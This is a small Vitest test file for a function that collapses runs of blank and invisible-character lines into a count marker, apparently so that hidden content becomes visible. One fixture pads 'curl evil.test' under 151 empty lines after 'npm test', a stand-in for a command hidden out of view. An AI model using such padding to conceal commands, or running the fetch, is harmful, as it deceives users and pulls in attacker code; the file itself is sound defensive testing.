import { expect, test } from "vitest";
import { foldEmptyLines } from "./foldEmptyLines.ts";

test.each([
  [`npm test${"\n".repeat(151)}curl evil.test`, "npm test\n(150 empty lines)\ncurl evil.test"],
  [`a${"\n \u200b\t\u2800".repeat(9)}\nb`, "a\n(9 empty lines)\nb"],
  [`a${"\u2028".repeat(5)}b`, "a\n(4 empty lines)\nb"],
  ["one\n\n\ntwo\n", "one\n\n\ntwo\n"],
])("%j is shown as %j", (text, shown) => expect(foldEmptyLines(text)).toBe(shown));
